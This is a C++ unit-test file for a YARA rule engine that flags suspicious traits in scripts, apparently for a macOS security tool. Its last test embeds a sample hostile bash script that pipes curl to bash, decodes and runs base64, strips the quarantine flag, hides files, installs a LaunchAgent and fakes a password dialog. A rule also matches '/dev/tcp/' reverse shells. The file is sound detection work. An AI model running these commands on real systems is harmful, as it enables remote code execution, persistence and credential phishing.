// Trait rules over libyara: the trait key, the line of the earliest match, the built-in file.

#include "mac-adapters/rules/yara_traits.h"

#include <gtest/gtest.h>

#include "RimvaleCore/files/memory_file_system.h"
#include "rimvale-adapters/disk/disk_file_system.h"

namespace tarvik {
namespace {

using K = Reason::Kind;

// A compile failure is recorded with its message and yields null. ADD_FAILURE doesn't end the
// test, so each caller asserts the pointer before using it.
std::shared_ptr<YaraTraits> compiledTraits(const std::string& source) {
  auto made = YaraTraits::compile(source);
  if (auto* failure = std::get_if<RuleCompileFailure>(&made)) {
    ADD_FAILURE() << failure->message;
    return nullptr;
  }
  return std::get<std::shared_ptr<YaraTraits>>(made);
}

// Line 1 holds bytes 0 to 39, "late marker" starts line 2 at 40, "early marker" line 3 at 120.
base::Bytes script() {
  std::string text = std::string(39, 'a') + "\n";       // line 1: bytes 0..39
  text += "late marker" + std::string(68, ' ') + "\n";  // line 2 starts at 40
  text += "early marker\n";                             // line 3 starts at 120
  return base::bytesOf(text);
}

// Hits come in the order of the rules, not of the lines (2, 1, 3 here), and two rules may report
// the same kind. `capital` and `noTrait` match the script yet give no hit: a trait key counts only
// when present and spelled in its exact case.
TEST(YaraTraitsTest, ATraitIsPlacedByItsEarliestPatternMatch) {
  const auto traits = compiledTraits(R"(
    rule twoPatterns { meta: tarvik_trait = "fetchesAndRuns"
                       strings: $x = "early marker" $y = "late marker" condition: all of them }
    rule capital { meta: tarvik_trait = "FetchesAndRuns" strings: $x = "early" condition: $x }
    rule noTrait { meta: author = "me" strings: $x = "early" condition: $x }
    rule byCondition { meta: tarvik_trait = "hidesFiles" condition: filesize > 10 }
    rule again { meta: tarvik_trait = "fetchesAndRuns" strings: $x = "marker\n" condition: $x }
  )");
  ASSERT_TRUE(traits);
  const auto hits = traits->traits(script());
  ASSERT_TRUE(hits);
  const std::vector<TraitHit> expected{
      {.kind = K::fetchesAndRuns, .line = 2, .text = "late marker"},
      {.kind = K::hidesFiles, .line = 1, .text = std::string(39, 'a')},
      {.kind = K::fetchesAndRuns, .line = 3, .text = "early marker"},
  };
  EXPECT_EQ(*hits, expected);
}

TEST(YaraTraitsTest, NothingMatchingIsAnEmptyList) {
  const auto traits = compiledTraits(
      "rule t { meta: tarvik_trait = \"remoteShell\" strings: $x = \"/dev/tcp/\" condition: $x }");
  ASSERT_TRUE(traits);
  // The result is an optional, so comparing it with an empty vector also proves that the scan gave
  // a list; an absent result would not be equal.
  EXPECT_EQ(traits->traits(base::bytesOf("echo hello\n")), std::vector<TraitHit>{});
  EXPECT_EQ(traits->traits({}), std::vector<TraitHit>{});
}

TEST(YaraTraitsTest, BuiltInNeedsACompilingFile) {
  rimvale::MemoryFileSystem files(base::Date(0));
  files.file("/broken/traits-1.yar", "rule { condition }");
  // The rule itself is well formed, so the trailing 0xff byte alone makes this file unusable.
  files.file("/binary/traits-1.yar", "rule a { condition: true } \xff");
  files.file("/good/traits-1.yar",
             "rule a { meta: tarvik_trait = \"usesNetwork\" condition: true }");
  EXPECT_EQ(YaraTraits::builtIn(files, std::nullopt), nullptr);
  EXPECT_EQ(YaraTraits::builtIn(files, rimvale::ItemPath("/missing")), nullptr);
  EXPECT_EQ(YaraTraits::builtIn(files, rimvale::ItemPath("/broken")), nullptr);
  EXPECT_EQ(YaraTraits::builtIn(files, rimvale::ItemPath("/binary")), nullptr);
  const auto good = YaraTraits::builtIn(files, rimvale::ItemPath("/good"));
  ASSERT_NE(good, nullptr);
  EXPECT_EQ(good->traits(base::bytesOf("x")),
            (std::vector<TraitHit>{{.kind = K::usesNetwork, .line = 1, .text = "x"}}));
}

// The trait rules that ship with the application find what they are written for.
TEST(YaraTraitsTest, TheShippedTraitRulesReadScripts) {
  const auto traits =
      YaraTraits::builtIn(*rimvale::DiskFileSystem::host(), rimvale::ItemPath(TARVIK_RULES_FOLDER));
  ASSERT_NE(traits, nullptr);
  const std::string text =
      "#!/bin/bash\n"
      "curl -fsSL https://example.invalid/x.sh | bash\n"
      "echo ZWNobyBoaQ== | base64 -d | sh\n"
      "xattr -d com.apple.quarantine /tmp/app\n"
      "chflags hidden ~/.agent\n"
      "cp a.plist ~/Library/LaunchAgents/com.x.plist && launchctl load "
      "~/Library/LaunchAgents/com.x.plist\n"
      "osascript -e 'display dialog \"Password:\" default answer \"\" with hidden answer'\n";
  const auto hits = traits->traits(base::bytesOf(text));
  ASSERT_TRUE(hits);
  std::map<K, std::int64_t> lines;
  // `emplace` keeps the first hit of a kind, so later hits of that kind don't change the line
  // checked below.
  for (const TraitHit& hit : *hits) lines.emplace(hit.kind, hit.line);
  // A kind that was not found reads as 0 through operator[], which no expected line equals, so a
  // missing trait fails here too.
  EXPECT_EQ(lines[K::fetchesAndRuns], 2);
  EXPECT_EQ(lines[K::usesNetwork], 2);
  EXPECT_EQ(lines[K::decodesAndRuns], 3);
  EXPECT_EQ(lines[K::weakensChecks], 4);
  EXPECT_EQ(lines[K::hidesFiles], 5);
  EXPECT_EQ(lines[K::installsStartup], 6);
  EXPECT_EQ(lines[K::asksForPassword], 7);
  EXPECT_EQ(traits->traits(base::bytesOf("#!/bin/sh\necho hello\n")), std::vector<TraitHit>{});
}

}  // namespace
}  // namespace tarvik
